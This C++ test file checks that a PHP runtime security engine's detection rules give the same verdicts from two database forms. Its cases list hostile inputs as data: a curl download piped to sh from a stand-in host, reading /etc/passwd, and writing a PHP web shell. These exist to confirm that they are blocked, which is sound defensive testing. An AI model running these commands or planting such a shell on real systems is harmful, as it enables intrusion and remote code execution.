// One rule set written for both database forms (engine/testdata/
// both_forms.json: each rule once as a pattern rule, once as a rules-dump
// rule with the same id) gives the same verdict for the same call, whichever
// form is loaded.
#include <gtest/gtest.h>

#include <cstring>
#include <fstream>
#include <initializer_list>
#include <string>
#include <vector>

#include "tests/support/pattern_db_fixture.h"
#include "tests/support/files.h"

namespace {

struct Case {
  const char *what;
  const char *function;
  std::vector<std::string> params;
  std::string value;
  std::string script = "/var/www/site/index.php";
  int min_level = 0;
  int group = 0;
  int log_mode = 0;
  int32_t status;  // expected, in both forms
  int32_t action;
  uint32_t rule_id;
  int32_t category;
};

const Case kCases[] = {
    {"download piped to a shell", "exec", {"curl -s http://x.test/a | sh"}, "curl -s http://x.test/a | sh",
     "/var/www/site/index.php", 0, 0, 0, 1, 4, 1101, 0},
    {"benign command", "exec", {"convert a.png b.jpg"}, "convert a.png b.jpg",
     "/var/www/site/index.php", 0, 0, 0, 0, 0, 0, 0},
    {"category 1 by id", "exec", {"cat /etc/passwd"}, "cat /etc/passwd",
     "/var/www/site/index.php", 0, 0, 0, 1, 4, 80001, 1},
    {"internal rule", "exec", {"echo x | base64 -d"}, "echo x | base64 -d",
     "/var/www/site/index.php", 0, 0, 0, 1, 5, 120001, 0},
    {"level too low for the minimum", "exec", {"curl -s http://x.test/a | sh"},
     "curl -s http://x.test/a | sh", "/var/www/site/index.php", 2, 0, 0, 0, 0, 0, 0},
    {"group rule without its group", "exec", {"whoami"}, "whoami",
     "/var/www/site/index.php", 0, 0, 0, 0, 0, 0, 0},
    {"group rule with its group", "exec", {"whoami"}, "whoami",
     "/var/www/site/index.php", 0, 2, 0, 1, 4, 1103, 0},
    {"log mode without a match", "exec", {"ls"}, "ls", "/var/www/site/index.php", 0, 0, 1, 1, 2, 0, 0},
    {"whitelisted for the script", "exec", {"curl -s http://x.test/a | sh"},
     "curl -s http://x.test/a | sh", "/var/www/site/tools/deploy.php", 0, 0, 0, 0, 0, 0, 0},
    {"web shell written", "file_put_contents", {"/var/www/site/up/s.php", "<?php system($_GET[c]);"},
     "/var/www/site/up/s.php", "/var/www/site/index.php", 0, 0, 0, 1, 4, 2101, 0},
    {"PHP code into a text file", "file_put_contents", {"/var/www/site/up/s.txt", "<?php x"},
     "/var/www/site/up/s.txt", "/var/www/site/index.php", 0, 0, 0, 0, 0, 0, 0},
};

// A verdict with its texts copied out (the pattern database's info text
// lies in the mapping, which is released when the form changes).
struct outcome {
  int32_t status, action;
  uint32_t rule_id;
  int32_t category;
  std::string recognizer, info;
};

// Runs c against the loaded form: the function's entry for the pattern
// database check, its name for the rules-dump chain.
outcome run(const Case &c, bool pattern_db) {
  pd_test::set_call({c.params, c.script});
  tavo_set_cur_php_fname(c.script.c_str(), nullptr, 1);
  std::string value = c.value;
  check_result r;
  memset(&r, 0xAB, sizeof r);
  if (pattern_db) {
    const function_entry *e = pd_test::entry(c.function);
    EXPECT_NE(e, nullptr) << c.function;
    tavo_pd_database_check(&r, e, value.data(), value.size(), c.log_mode, c.min_level, c.group);
  } else {
    tavo_check_chain(nullptr, &r, c.log_mode, c.function, value.data(), value.size(), c.min_level,
                     c.group);
  }
  return {r.status, r.action, r.rule_id, r.category, r.recognizer ? r.recognizer : "(null)",
          r.info ? static_cast<const char *>(r.info) : "(null)"};
}

TEST(BothForms, SameVerdictsFromEitherForm) {
  const std::string source = tavo_test::read_file(TAVO_SOURCE_DIR "/engine/testdata/both_forms.json");
  ASSERT_FALSE(source.empty());
  pd_test::install(source);  // pattern database in use
  std::vector<outcome> from_pd;
  for (const Case &c : kCases) from_pd.push_back(run(c, true));

  // The same files without the pattern database: the rules dump is loaded.
  pd_test::unload();
  std::ofstream(tavo::kLockFile).put('\n');
  unlink(tavo::kPlainPatternDb);
  ASSERT_EQ(tavo_make_global_copy(nullptr), 0);
  ASSERT_EQ(tavo_get_database_version(), 0);
  for (size_t i = 0; i < std::size(kCases); ++i) {
    const Case &c = kCases[i];
    const outcome dump = run(c, false);
    const outcome &pd = from_pd[i];
    for (const outcome *r : {&pd, &dump}) {
      const char *form = r == &pd ? "pattern database" : "rules dump";
      EXPECT_EQ(r->status, c.status) << c.what << " / " << form;
      EXPECT_EQ(r->action, c.action) << c.what << " / " << form;
      EXPECT_EQ(r->rule_id, c.rule_id) << c.what << " / " << form;
      EXPECT_EQ(r->category, c.category) << c.what << " / " << form;
    }
    EXPECT_EQ(pd.recognizer, dump.recognizer) << c.what;
    EXPECT_EQ(pd.info, dump.info) << c.what;
  }
  pd_test::unload();
}

}  // namespace
